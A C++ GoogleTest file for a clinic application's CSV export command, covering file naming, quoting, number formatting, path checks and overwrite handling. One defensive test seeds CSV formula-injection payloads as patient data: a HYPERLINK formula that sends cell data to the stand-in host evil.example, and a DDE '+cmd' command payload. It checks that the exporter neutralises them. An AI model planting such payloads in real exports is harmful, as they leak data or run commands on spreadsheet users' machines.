// CSV export of module datasets through the save dialog.
#include <gtest/gtest.h>

#include <cmath>
#include <cstring>
#include <fstream>
#include <limits>
#include <random>
#include <regex>
#include <sstream>

#include "commands/export_data.h"
#include "db/database.h"
#include "support/csv.h"
#include "test_app.h"
#include "time_zone.h"

using kalvix::testing::Json;
using kalvix::testing::TestApp;
namespace fs = std::filesystem;

namespace {

// Reads the bytes as they are, so the CR and LF characters inside exported values can be compared
// exactly.
std::string read_file(const fs::path& p) {
  std::ifstream in(p, std::ios::binary);
  std::stringstream ss;
  ss << in.rdbuf();
  return ss.str();
}

std::string header_of(TestApp& app, const std::string& table) {
  std::string line;
  for (auto& row : app.pool().acquire()->fetch_all("PRAGMA table_info(\"" + table + "\")")) {
    if (!line.empty()) line += ",";
    line += row["name"].as_text();
  }
  return line + "\n";
}

// The stem of the suggested name and the table can differ: the lab's "invoices" is suggested as
// lab_invoices but reads the table invoices. The first case also shows that spaces around the
// module name are ignored.
TEST(Export, DatasetsSuggestTheirStemAndWriteTheTableHeader) {
  TestApp app;
  struct Case {
    std::string module, dataset, stem, table;
  };
  for (const Case& c : std::vector<Case>{
           {" reception ", "patients", "patients", "patients"},
           {"reception", "invoice_payments", "invoice_payments", "invoice_payments"},
           {"pharmacy", "supplier_credit_applications", "supplier_credit_applications",
            "supplier_credit_applications"},
           {"pharmacy", "sale_return_items", "sale_return_items", "sale_return_items"},
           {"lab", "invoices", "lab_invoices", "invoices"},
           {"lab", "xray_invoice_items", "xray_invoice_items", "invoice_items"},
           {"lab", "usg_orders", "usg_orders", "usg_orders"},
       }) {
    fs::path target = app.dir() / "out" / (c.stem + ".csv");
    fs::create_directories(target.parent_path());
    // The answer has to be queued before the command runs, because the command asks the dialog
    // while it is working.
    app.host().queue_save_answer(target.string());
    Json r =
        app.invoke("export_module_dataset", {{"moduleName", c.module}, {"datasetId", c.dataset}});
    std::vector<std::string> keys;
    for (auto& [k, v] : r.items()) keys.push_back(k);
    EXPECT_EQ(keys, (std::vector<std::string>{"cancelled", "path", "fileName", "rowCount"}));
    EXPECT_EQ(r["cancelled"], false);
    EXPECT_EQ(r["path"], target.string());
    std::string name = r["fileName"];
    // fileName is the suggested name with its day and time, not the name of the file chosen in the
    // dialog. The chosen file is in path.
    EXPECT_TRUE(std::regex_match(name, std::regex(c.stem + R"(_\d{8}_\d{6}\.csv)"))) << name;
    std::string text = read_file(target);
    // Compares the first line only, so rows already in a table do not matter. If the file had no
    // line break, npos + 1 wraps to 0 and the empty text fails the comparison.
    EXPECT_EQ(text.substr(0, text.find('\n') + 1), header_of(app, c.table)) << c.dataset;

    auto dialog = app.host().save_dialogs().back();
    EXPECT_EQ(dialog.default_path, app.data_dir() / "exports" / name);
    ASSERT_EQ(dialog.filters.size(), 1u);
    EXPECT_EQ(dialog.filters[0].name, "CSV");
    EXPECT_EQ(dialog.filters[0].extensions, (std::vector<std::string>{"csv"}));
  }
  // Fixes the total number of datasets, so adding or removing one means changing this figure too.
  EXPECT_EQ(kalvix::commands::export_datasets().size(), 42u);
}

// The suggested name carries the clinic's own day and time, whatever the hour.
TEST(Export, TheSuggestedNameIsOnTheClinicsClock) {
  TestApp app;
  for (const auto& zone : kalvix::testing::kDayApartZones) {
    SCOPED_TRACE(zone.tz);
    // Lasts until the end of the loop body, so each round runs in its own time zone.
    kalvix::testing::ZoneGuard guard(zone.tz);
    app.host().queue_save_answer((app.dir() / "doctors.csv").string());
    // The day is taken before and after the export because midnight may pass in that zone between
    // the two. The name may then carry either day.
    const std::string before = kalvix::testing::zone_day(zone);
    std::string name = app.invoke("export_module_dataset", {{"moduleName", "reception"},
                                                            {"datasetId", "doctors"}})["fileName"];
    const std::string after = kalvix::testing::zone_day(zone);
    std::smatch m;
    // The match results point into name, so it has to be a variable that outlives them, not a
    // temporary.
    ASSERT_TRUE(std::regex_match(name, m, std::regex(R"(doctors_(\d{4})(\d\d)(\d\d)_\d{6}\.csv)")))
        << name;
    std::string day = m[1].str() + "-" + m[2].str() + "-" + m[3].str();
    EXPECT_TRUE(day == before || day == after) << name << " on " << before;
  }
}

TEST(Export, ValuesKeepTheirExactText) {
  TestApp app;
  {
    auto conn = app.pool().acquire();
    // The rows keep every value given, their times included, as rows copied from another
    // computer keep theirs: the change clock draws no time of its own for them.
    conn->execute("INSERT INTO sync_write_suppression (id) VALUES (1)");
    // Between them the two rows hold a quote, a comma, LF, CR LF, leading spaces, NULLs and text
    // that begins with = or -. These are the cases where the written field differs from the stored
    // text, or might be expected to.
    conn->execute(
        "INSERT INTO patients (id, mrn, name, legal_name, phone, abha_id, age, sex, address, "
        "created_at, record_type) VALUES "
        "('p1', 'P-000001', 'Ram \"Raju\" K', '  Leading spaces', '=1+2', NULL, 40, 'M', "
        "'12, MG Road', '2026-08-14T09:05:03.000Z', 'registered'), "
        "('p2', NULL, 'Two\nLines', 'Two', '-5', 'AB-1', NULL, NULL, 'a\r\nb', "
        "'2026-08-14T09:05:04.000Z', 'walkin')");
    conn->execute(
        "INSERT INTO invoices (id, invoice_number, source_type, net_amount, amount_paid, "
        "discount_amount, invoice_date, created_at) VALUES ('i1', 'RPN/2026/08/0001', 'OP', 150, "
        "-25.5, 0.1, 'd', 'c')");
    conn->execute("DELETE FROM sync_write_suppression");
  }
  fs::path patients = app.dir() / "patients.csv";
  app.host().queue_save_answer(patients.string());
  Json r =
      app.invoke("export_module_dataset", {{"moduleName", "reception"}, {"datasetId", "patients"}});
  // Counts records, not lines: the second record is spread over several lines of the file.
  EXPECT_EQ(r["rowCount"], 2);
  // NULL is written as nothing between two commas. Leading spaces need no quotes, while a comma, a
  // quote or a line break does. The phone -5 is text and gets an apostrophe, but the age 40 is
  // written as a plain number.
  EXPECT_EQ(read_file(patients),
            "id,mrn,name,legal_name,phone,abha_id,age,sex,address,created_at,updated_at,"
            "record_type\n"
            "p1,P-000001,\"Ram \"\"Raju\"\" K\",  Leading spaces,'=1+2,,40,M,\"12, MG Road\","
            "2026-08-14T09:05:03.000Z,,registered\n"
            "p2,,\"Two\nLines\",Two,'-5,AB-1,,,\"a\r\nb\",2026-08-14T09:05:04.000Z,,walkin\n");

  fs::path invoices = app.dir() / "invoices.csv";
  app.host().queue_save_answer(invoices.string());
  app.invoke("export_module_dataset", {{"moduleName", "lab"}, {"datasetId", "invoices"}});
  std::string text = read_file(invoices);
  // The line breaks at both ends make this match a whole record. The net amount was inserted as
  // 150 but is written 150.0, because the column holds floats, and -25.5 has no apostrophe,
  // because it is a number.
  EXPECT_NE(text.find("\ni1,RPN/2026/08/0001,,OP,,d,0.0,0.1,0.0,150.0,-25.5,pending,c,\n"),
            std::string::npos)
      << text;
}

// Amounts are written as SQLite writes them (its text of a float, "%!.15g"), byte for byte:
// awkward and random values in a REAL column are exported and compared with SQLite's own CAST
// of each to TEXT, and integers at both ends of their range with theirs.
TEST(Export, NumbersAreWrittenAsSqliteWritesThem) {
  TestApp app;
  // Several values sit where the text changes form. With 15 significant digits, 999999999999999.0
  // is still written out in full, while 1e15 needs a sixteenth digit and switches to an exponent.
  // At the small end 0.0001 stays decimal and 0.00001 does not. 0.30000000000000004 loses its last
  // digits and is written as 0.3.
  std::vector<double> values = {0.0,
                                -0.0,
                                0.1 + 0.2,
                                0.1,
                                -0.5,
                                1.0 / 3,
                                2.675,
                                500.0,
                                -500.0,
                                1e14,
                                99999999999999.9,
                                999999999999999.0,
                                123456789012345.0,
                                1234567890123456.0,
                                1e15,
                                -1e15,
                                1e16,
                                1e22,
                                1e300,
                                0.0001,
                                0.00015,
                                -0.000123456789012345,
                                0.00001,
                                1e-5,
                                5e-324,
                                2.2250738585072014e-308,
                                1.7976931348623157e308,
                                std::numeric_limits<double>::infinity(),
                                -std::numeric_limits<double>::infinity(),
                                0.30000000000000004,
                                1234.5,
                                12.69,
                                790.23,
                                266.45,
                                9007199254740993.0,
                                4503599627370495.5};
  // The seed is fixed, so the same build draws the same values on each run and a failure can be
  // repeated.
  std::mt19937_64 rng(20261215);
  for (int i = 0; i < 3000; ++i) {
    // Money in paise, amounts with a few decimals, any double of any size, any bit pattern.
    const auto paise = static_cast<std::int64_t>(rng() % 100000000000ULL) - 50000000000LL;
    // Gives amounts from -500000000.00 to 499999999.99 with two decimals; the next line gives 0 to
    // 9999.999 with three.
    values.push_back(static_cast<double>(paise) / 100);
    values.push_back(static_cast<double>(static_cast<std::int64_t>(rng() % 10000000)) / 1000);
    const double unit = std::uniform_real_distribution<double>(-1, 1)(rng);
    // The exponent runs from -22 to 21. The remainder is cast to int before 22 is taken away, as
    // an unsigned subtraction would wrap to a huge number.
    values.push_back(unit * std::pow(10.0, static_cast<int>(rng() % 44) - 22));
    double bits;
    const std::uint64_t pattern = rng();
    // Copies the bits into a double without converting the number, which is how very small, very
    // large and non-finite patterns come up.
    std::memcpy(&bits, &pattern, sizeof bits);
    // NaN is left out because SQLite stores it as NULL and there would be no number to compare.
    // Both infinities are already in the list above.
    if (std::isfinite(bits)) values.push_back(bits);
  }
  std::vector<std::string> expected;
  {
    auto conn = app.pool().acquire();
    // One transaction holds the thousands of inserts, which would otherwise be committed one by
    // one.
    kalvix::db::Transaction write(*conn, kalvix::db::Transaction::Mode::Immediate);
    for (std::size_t i = 0; i < values.size(); ++i) {
      // Starting at 100000 keeps the ids at six digits, so their text order is also their
      // insertion order. The comparison below relies on exported rows arriving in the order of
      // expected.
      const std::string id = "i" + std::to_string(100000 + i);
      conn->execute(
          "INSERT INTO invoices (id, invoice_number, source_type, net_amount, invoice_date, "
          "created_at) VALUES (?1, ?1, 'OP', ?2, 'd', 'c')",
          {id, values[i]});
      // SQLite itself supplies the expected text, read back from the stored value, so the test
      // holds no number format of its own.
      expected.push_back(id + "," +
                         conn->scalar("SELECT CAST(net_amount AS TEXT) FROM invoices "
                                      "WHERE id = ?1",
                                      {id})
                             .as_text());
    }
    // The ages are the two ends of the 64-bit range, zero and a small negative. The lowest is
    // written as a subtraction so that neither literal in it exceeds the range.
    conn->execute(
        "INSERT INTO patients (id, name, legal_name, phone, age, created_at, record_type) "
        "VALUES ('p1', 'A', 'A', '1', -9223372036854775807 - 1, 'c', 'walkin'), "
        "('p2', 'B', 'B', '1', 9223372036854775807, 'c', 'walkin'), "
        "('p3', 'C', 'C', '1', 0, 'c', 'walkin'), ('p4', 'D', 'D', '1', -7, 'c', 'walkin')");
    // The export must find these rows, so they are committed before the block ends and gives the
    // connection back.
    write.commit();
  }
  fs::path invoices = app.dir() / "invoices.csv";
  app.host().queue_save_answer(invoices.string());
  app.invoke("export_module_dataset", {{"moduleName", "lab"}, {"datasetId", "invoices"}});
  std::istringstream lines(read_file(invoices));
  std::string line;
  std::getline(lines, line);
  std::size_t n = 0;
  while (std::getline(lines, line)) {
    // id,invoice_number,patient_id,source_type,source_id,invoice_date,gross_amount,
    // discount_amount,tax_amount,net_amount,...
    std::vector<std::string> cells;
    // Splitting at plain commas is enough here, since no value in these rows contains a comma, a
    // quote or a line break.
    std::istringstream fields(line);
    for (std::string cell; std::getline(fields, cell, ',');) cells.push_back(cell);
    ASSERT_GT(cells.size(), 9u) << line;
    ASSERT_LT(n, expected.size());
    // Cell 0 is the id and cell 9 the net amount. Comparing both shows a row that is out of place
    // as well as a number that is written differently.
    EXPECT_EQ(cells[0] + "," + cells[9], expected[n]) << "value " << values[n];
    ++n;
  }
  // The loop checks only the rows it finds, so this catches an export that stops early.
  EXPECT_EQ(n, values.size());

  fs::path patients = app.dir() / "patients.csv";
  app.host().queue_save_answer(patients.string());
  app.invoke("export_module_dataset", {{"moduleName", "reception"}, {"datasetId", "patients"}});
  const std::string text = read_file(patients);
  // The commas around each number make the search match a whole cell; a bare 0 or -7 could turn up
  // inside another value.
  for (const char* age : {",-9223372036854775808,", ",9223372036854775807,", ",0,", ",-7,"}) {
    EXPECT_NE(text.find(age), std::string::npos) << age << "\n" << text;
  }
}

// The browser mode has no save dialog: the page sends the path the user typed, and the file is
// written there without any dialog.
TEST(Export, AGivenDestinationIsWrittenWithoutADialog) {
  TestApp app;
  app.host().set_file_dialogs(false);
  fs::path target = app.dir() / "typed" / "patients today.csv";
  fs::create_directories(target.parent_path());
  Json r = app.invoke("export_module_dataset", {{"moduleName", "reception"},
                                                {"datasetId", "patients"},
                                                {"destinationPath", target.string()}});
  EXPECT_EQ(r["cancelled"], false);
  EXPECT_EQ(r["path"], target.string());
  // fileName is still the suggested name, although the file was written under the typed one.
  EXPECT_EQ(r["fileName"].get<std::string>().rfind("patients_", 0), 0u);
  EXPECT_EQ(read_file(target), header_of(app, "patients"));
  EXPECT_TRUE(app.host().save_dialogs().empty());

  // A null destination is no destination: the dialog is asked (and here, unanswered, cancelled).
  app.host().set_file_dialogs(true);
  r = app.invoke(
      "export_module_dataset",
      {{"moduleName", "reception"}, {"datasetId", "patients"}, {"destinationPath", nullptr}});
  EXPECT_EQ(r["cancelled"], true);
  EXPECT_EQ(app.host().save_dialogs().size(), 1u);
}

// The page's path prompt sends full paths only; any other would be written into whatever folder
// the program was started from, where the user never looks ("~" is the shell's, not the
// system's). Refused before anything is written.
TEST(Export, ADestinationThatIsNotAFullPathIsRefusedBeforeAnythingIsWritten) {
  TestApp app;
  app.host().set_file_dialogs(false);
  fs::path started_in = app.dir() / "started here";
  fs::create_directories(started_in);
  // The working folder belongs to the whole process, so it is kept here and put back after the
  // loop for the tests that follow.
  const fs::path before = fs::current_path();
  fs::current_path(started_in);
  // The path is judged as sent: " /p.csv" is refused because it starts with a space. An empty
  // string is refused as well, whereas a null destination leads to the dialog.
  for (const std::string dest :
       {"patients.csv", "./patients.csv", "~/patients.csv", "../patients.csv", " /p.csv", ""}) {
    EXPECT_EQ(app.invoke_error("export_module_dataset", {{"moduleName", "reception"},
                                                         {"datasetId", "patients"},
                                                         {"destinationPath", dest}}),
              "The export must be saved to a full path, starting with /.")
        << dest;
  }
  fs::current_path(before);
  EXPECT_TRUE(fs::is_empty(started_in));
  // "../patients.csv" would have landed here, one level above the working folder, where the check
  // for an empty folder cannot see it.
  EXPECT_FALSE(fs::exists(app.dir() / "patients.csv"));
  EXPECT_TRUE(app.host().save_dialogs().empty());

  // The same folder is accepted when it is given as a full path, so the refusals depend on the
  // form of the path and not on the place.
  fs::path full = started_in / "patients.csv";
  EXPECT_EQ(app.invoke("export_module_dataset", {{"moduleName", "reception"},
                                                 {"datasetId", "patients"},
                                                 {"destinationPath", full.string()}})["path"],
            full.string());
  EXPECT_EQ(read_file(full), header_of(app, "patients"));
}

// Text that a spreadsheet would run as a formula is written with an apostrophe before it, so
// the file opens with it as text; numbers stay numbers, a refund included.
TEST(Export, FormulaLookingTextIsWrittenAsText) {
  TestApp app;
  const std::string link = "=HYPERLINK(\"http://evil.example/?d=\"&A2,\"Click\")";
  {
    auto conn = app.pool().acquire();
    // Every value as given, times included (the change clock draws none for them).
    conn->execute("INSERT INTO sync_write_suppression (id) VALUES (1)");
    // Across the two rows, text fields begin with =, +, @, a tab, a carriage return and -. The
    // phone numbers are text as well, but begin with a digit and stay unchanged.
    conn->execute(
        "INSERT INTO patients (id, mrn, name, legal_name, phone, address, created_at, "
        "record_type) VALUES ('p1', 'P-000001', ?1, '+cmd|'' /C calc''!A0', '9840012345', "
        "'@SUM(1+1)', 'c', 'registered'), ('p2', 'P-000002', ?2, '\rx', '98', '-2+3', 'c', "
        "'registered')",
        {link, "\t=1+1"});
    conn->execute(
        "INSERT INTO invoices (id, invoice_number, source_type, net_amount, amount_paid, "
        "invoice_date, created_at) VALUES ('i1', '-RPN', 'OP', 500, 0, 'd', 'c')");
    // The refund pairs a negative number with a payment mode that is text beginning with =, so
    // both treatments appear in one exported record.
    conn->execute(
        "INSERT INTO invoice_payments (id, invoice_id, amount, payment_mode, paid_at) VALUES "
        "('pay1', 'i1', 500, 'Cash', 'c'), ('pay2', 'i1', -500, '=Cash refund', 'c')");
    conn->execute("DELETE FROM sync_write_suppression");
  }
  fs::path patients = app.dir() / "patients.csv";
  app.host().queue_save_answer(patients.string());
  app.invoke("export_module_dataset", {{"moduleName", "reception"}, {"datasetId", "patients"}});
  const std::string text = read_file(patients);
  // Read back field by field: every text field begins with an apostrophe where it began with
  // =, +, -, @, a tab or a carriage return.
  EXPECT_NE(text.find("\np1,P-000001,\"'=HYPERLINK(\"\"http://evil.example/?d=\"\"&A2,"
                      "\"\"Click\"\")\",'+cmd|' /C calc'!A0,9840012345,,,,'@SUM(1+1),c,,"
                      "registered\n"),
            std::string::npos)
      << text;
  EXPECT_NE(text.find("\np2,P-000002,'\t=1+1,\"'\rx\",98,,,,'-2+3,c,,registered\n"),
            std::string::npos)
      << text;

  fs::path payments = app.dir() / "payments.csv";
  app.host().queue_save_answer(payments.string());
  app.invoke("export_module_dataset",
             {{"moduleName", "reception"}, {"datasetId", "invoice_payments"}});
  const std::string pay = read_file(payments);
  EXPECT_NE(pay.find("\npay1,i1,500.0,Cash,"), std::string::npos) << pay;
  // The amount begins with a minus sign too but comes from a number column, so it stays a number
  // that a spreadsheet can add up.
  EXPECT_NE(pay.find("\npay2,i1,-500.0,'=Cash refund,"), std::string::npos) << pay;
}

TEST(Export, CancelRenameOverwriteAndRefusals) {
  TestApp app;
  // Cancelled: nothing written.
  Json r =
      app.invoke("export_module_dataset", {{"moduleName", "pharmacy"}, {"datasetId", "sales"}});
  // No answer was queued, which counts as cancelling the dialog. The result keeps its usual keys,
  // with null for path and name.
  EXPECT_EQ(r,
            (Json{{"cancelled", true}, {"path", nullptr}, {"fileName", nullptr}, {"rowCount", 0}}));
  // The exports folder is there even after a cancelled export, because it serves as the dialog's
  // starting place, but it holds no file.
  EXPECT_TRUE(fs::is_empty(app.data_dir() / "exports"));

  // Renamed in the dialog, over an existing file: the whole file is replaced.
  fs::path renamed = app.dir() / "my own name.csv";
  // The old text is longer than the new content on purpose: writing over it in place would leave
  // its tail behind and fail the comparison below.
  std::ofstream(renamed) << "old content that is longer than the new header line\nmore\nmore\n";
  app.host().queue_save_answer(renamed.string());
  r = app.invoke("export_module_dataset", {{"moduleName", "reception"}, {"datasetId", "doctors"}});
  EXPECT_EQ(r["path"], renamed.string());
  EXPECT_EQ(r["fileName"].get<std::string>().rfind("doctors_", 0), 0u);
  EXPECT_EQ(r["rowCount"], 0);
  EXPECT_EQ(read_file(renamed), header_of(app, "doctors"));
  // Looks beside the target for a leftover working file with ".part-" in its name.
  for (auto& e : fs::directory_iterator(app.dir())) {
    EXPECT_EQ(e.path().filename().string().find(".part-"), std::string::npos);
  }

  // The module name must match in case, so "Reception" is refused although surrounding spaces are
  // ignored. A dataset is available only under its own module, and the message is the same for a
  // wrong module, a wrong dataset and an empty one.
  for (auto [module, dataset] :
       std::vector<std::pair<std::string, std::string>>{{"Reception", "patients"},
                                                        {"reports", "patients"},
                                                        {"reception", "lab_reports"},
                                                        {"lab", ""}}) {
    EXPECT_EQ(
        app.invoke_error("export_module_dataset", {{"moduleName", module}, {"datasetId", dataset}}),
        "This export is not available for the current module")
        << module << "/" << dataset;
  }
  // A folder that cannot take the file: the system's message, no dialog answer consumed twice.
  app.host().queue_save_answer((app.dir() / "no-such-folder" / "x.csv").string());
  // The folder chosen in the dialog is not created on the user's behalf; the command fails with
  // the system's text for a missing folder.
  EXPECT_EQ(app.invoke_error("export_module_dataset",
                             {{"moduleName", "lab"}, {"datasetId", "lab_reports"}}),
            "No such file or directory");
}

// The data folder is known; only making the exports folder in it failed: the operating system's
// text, not a claim that the folder could not be determined.
TEST(Export, ExportsFolderThatCannotBeMadeAnswersWithTheSystemText) {
  TestApp app;
  fs::create_directories(app.data_dir());
  // A plain file takes the name of the exports folder, so the folder cannot be made. No dialog
  // answer is queued: an unanswered dialog would give a cancelled result, not an error, so the
  // text expected below can only come from making the folder.
  std::ofstream(app.data_dir() / "exports") << "a file where the folder should be";
  EXPECT_EQ(app.invoke_error("export_module_dataset",
                             {{"moduleName", "reception"}, {"datasetId", "patients"}}),
            "Not a directory");
}

// escape_csv deals with quoting alone. "=cmd" passes through unchanged here, as the apostrophe for
// formula-like text is not its work.
TEST(Export, EscapeCsv) {
  using kalvix::commands::escape_csv;
  struct Case {
    std::string in, out;
  };
  // In the block cases the comma is the 16th byte, the last of the first block; the quote is the
  // 17th, just past it; the carriage return is the 32nd, the last of the second block; and the
  // line feed is the 26th, inside the second block.
  for (const Case& c : std::vector<Case>{
           {"plain", "plain"},
           {"", ""},
           {" spaced ", " spaced "},
           {"a,b", "\"a,b\""},
           {"say \"hi\"", "\"say \"\"hi\"\"\""},
           {"line\nbreak", "\"line\nbreak\""},
           {"cr\r", "\"cr\r\""},
           {"-150.5", "-150.5"},
           {"=cmd", "=cmd"},
           // Long fields are looked at sixteen bytes at a time: a special character in any
           // place of a block, and in the bytes after the last whole block.
           {"0123456789abcdef0123456789abcdef", "0123456789abcdef0123456789abcdef"},
           {"Flat 4B, Sunrise Apartments", "\"Flat 4B, Sunrise Apartments\""},
           {"0123456789abcde,", "\"0123456789abcde,\""},
           {"0123456789abcdef\"", "\"0123456789abcdef\"\"\""},
           {"0123456789abcdef0123456789abcde\r", "\"0123456789abcdef0123456789abcde\r\""},
           {"0123456789abcdef012345678\nabcdef", "\"0123456789abcdef012345678\nabcdef\""}}) {
    EXPECT_EQ(escape_csv(c.in), c.out) << c.in;
  }
}

// The writers of long files into room made beforehand write what the appending ones write.
TEST(Export, CsvWritersIntoRoomMatchTheAppendingOnes) {
  for (std::string text :
       {"", "plain", "a,b", "say \"hi\"", "line\nbreak", "=1+2", "-5", "+91 98450", "@home", "\tx",
        "\rx", "=HYPERLINK(\"http://x\",\"y\")", "=a,b", "-\"\"\"\"",
        "0123456789abcdef0123456789abcde,", "\"\"\"\"\"\"\"\"\"\"\"\"\"\"\"\"\"\""}) {
    // Two results are needed because there are two pairs of writers, one for fields and one for
    // text. Each is compared with its own partner.
    std::string field, as_text;
    kalvix::support::append_csv_field(field, text);
    kalvix::support::append_csv_text(as_text, text);
    // The put functions write through a bare pointer and are not told where the room ends, so it
    // must be sized for the longest result beforehand. Quoting can more than double a field: a
    // minus sign and four quotes are 5 bytes, but become 11 with the quotes doubled and two more
    // around them.
    std::string room(kalvix::support::csv_room(text.size()), '\0');
    char* end = kalvix::support::put_csv_field(room.data(), text);
    EXPECT_EQ(std::string(room.data(), end), field) << text;
    // Writes from the start of the same room again. The returned pointer marks the end of the new
    // text, so bytes left by the first writer are not compared.
    end = kalvix::support::put_csv_text(room.data(), text);
    EXPECT_EQ(std::string(room.data(), end), as_text) << text;
  }
}

}  // namespace
